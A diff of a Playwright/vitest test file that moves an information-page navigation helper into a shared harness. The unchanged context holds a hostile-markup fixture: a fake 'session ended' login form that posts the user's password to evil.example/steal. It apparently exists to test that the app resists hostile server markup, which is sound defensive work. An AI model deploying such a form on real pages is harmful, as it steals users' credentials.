@@ -1,6 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import type { Page } from 'playwright-core';
-import { centerX, newPhonePage, tapRef, useAppServer, waitForStartScreen } from './harness';
+import { newPhonePage, tapRef, useAppServer, waitForStartScreen, openInfoEntry } from './harness';
 
 const TOPIC = 'Code of conduct';
 
@@ -14,20 +13,6 @@ const HOSTILE_PAGE =
   '<form action="https://evil.example/steal" method="post"><p>Your session has ended</p>' +
   '<input name="user"><input type="password" name="password"><button type="submit">Sign in</button></form>' +
   '</div>';
-
-async function openInfoEntry(page: Page, topic: string): Promise<void> {
-  const entry = page.locator('#sidebar_menu_info_info .sidebar-submenu-item', { hasText: topic });
-  if ((await centerX(page)) === 0) {
-    await tapRef(page, 'StartScreen', 'mainMenuMainToolbar');
-    await page.waitForFunction(
-      () =>
-        Math.round(document.querySelector('.x-phonemaincentercontainer')!.getBoundingClientRect().x) > 300,
-    );
-  }
-  if (!(await entry.isVisible())) await page.locator('#main_menu_info').tap();
-  await entry.waitFor({ state: 'visible', timeout: 10000 });
-  await entry.tap();
-}
 
 describe('server markup on an information page', () => {
   const app = useAppServer();
